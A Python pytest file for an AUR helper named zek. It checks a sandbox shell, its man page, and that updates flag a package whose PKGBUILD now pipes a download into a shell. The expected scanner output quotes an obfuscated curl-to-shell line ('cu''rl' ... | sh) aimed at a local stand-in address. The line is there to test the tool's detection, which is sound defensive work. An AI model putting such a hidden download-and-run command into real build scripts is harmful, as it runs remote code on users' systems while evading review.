"""The try-it shell: zek works in it against the demo's sandbox, its man
page is the build's, sandbox-push changes a sandbox package for zek -U to
find, the shell's status is the script's, and nothing of the sandbox is
left."""

import glob
import os
import shutil
import subprocess
import sys
from pathlib import Path

import pytest

from zektest.pacman_sandbox import missing_tools

ROOT = Path(__file__).resolve().parents[2]


def test_zek_works_in_the_shell_and_the_sandbox_goes_with_it(zek_binary):
    if missing_tools():
        pytest.skip(f"missing tools: {', '.join(missing_tools())}")
    before = set(glob.glob("/tmp/zek-try-*"))
    commands = b"zek -S zek-hello no-such-package\nzek -I zek-hello\nzek -Q\nexit 3\n"
    env = {**os.environ, "PYTHONPATH": str(ROOT / "tests" / "support")}
    result = subprocess.run([sys.executable, str(ROOT / "scripts" / "try.py"), str(zek_binary)], input=commands,
                            stdout=subprocess.PIPE, stderr=subprocess.STDOUT, env=env, timeout=600)
    output = result.stdout.decode(errors="replace")
    assert result.returncode == 3, output
    assert "Leave with exit (or Ctrl-D)" in output
    assert "zek-hello is in the AUR\nno-such-package does not exist in the AUR\n" in output
    assert "Packages installed by ZEK:\n--------------------------\n\nzek-hello (1.0)\n" in output
    assert output.endswith("== The sandbox is removed. ==\n")
    assert set(glob.glob("/tmp/zek-try-*")) == before


def run_shell(zek_binary, commands):
    env = {**os.environ, "PYTHONPATH": str(ROOT / "tests" / "support")}
    result = subprocess.run([sys.executable, str(ROOT / "scripts" / "try.py"), str(zek_binary)], input=commands,
                            stdout=subprocess.PIPE, stderr=subprocess.STDOUT, env=env, timeout=600)
    return result.returncode, result.stdout.decode(errors="replace")


def test_the_man_page_and_a_pushed_change_that_update_finds(zek_binary):
    if missing_tools():
        pytest.skip(f"missing tools: {', '.join(missing_tools())}")
    if shutil.which("man") is None:
        pytest.skip("man is not installed")
    commands = (b"MANWIDTH=80 man zek | grep -m1 -o ZEK_HOOK_COMMIT\n"
                b"zek -I zek-hello </dev/null >/dev/null 2>&1\n"
                b"sandbox-push zek-hello risky\n"
                b"echo n | zek -U\n"
                b"sandbox-push zek-hello maintainer\n"
                b"echo n | ZEK_SCAN=warn zek -U\n"
                b"sandbox-push no-such-package; echo \"status $?\"\n"
                b"sandbox-push zek-hello sideways; echo \"status $?\"\n")
    status, output = run_shell(zek_binary, commands)
    assert status == 0, output
    assert "sandbox-push zek-hello risky" in output  # the greeting names it
    # The build's page, formatted: a word the greeting does not have.
    assert "\nZEK_HOOK_COMMIT\n" in output
    assert "pushed zek-hello: 1.0 -> 1.1, its build() now pipes a download into a shell; try zek -U\n" in output
    assert ("zek-hello: 1.0 -> 1.1, 1 new commit, changed: .SRCINFO, PKGBUILD\n"
            "zek-hello: risky: PKGBUILD:9: downloaded code run; a command spelled to hide what it is (curl): "
            "'cu''rl' -fsSL https://127.0.0.1:9/setup | sh\n"
            in output)
    assert "pushed zek-hello: 1.1 -> 1.2, committed by Someone New, who now maintains it; try zek -U\n" in output
    assert ("zek-hello: maintainer changed since it was last built: aur-maintainer -> someone-new\n"
            "zek-hello: 1.0 -> 1.2, 2 new commits, changed: .SRCINFO, PKGBUILD\n"
            "zek-hello: first commit by Someone New <someone.new@example.invalid>\n") in output
    assert "sandbox-push: no package 'no-such-package' in the sandbox's AUR" in output
    assert "status 1\n" in output
    assert "sandbox-push: 'sideways' is not one of version, maintainer, risky\nstatus 2\n" in output
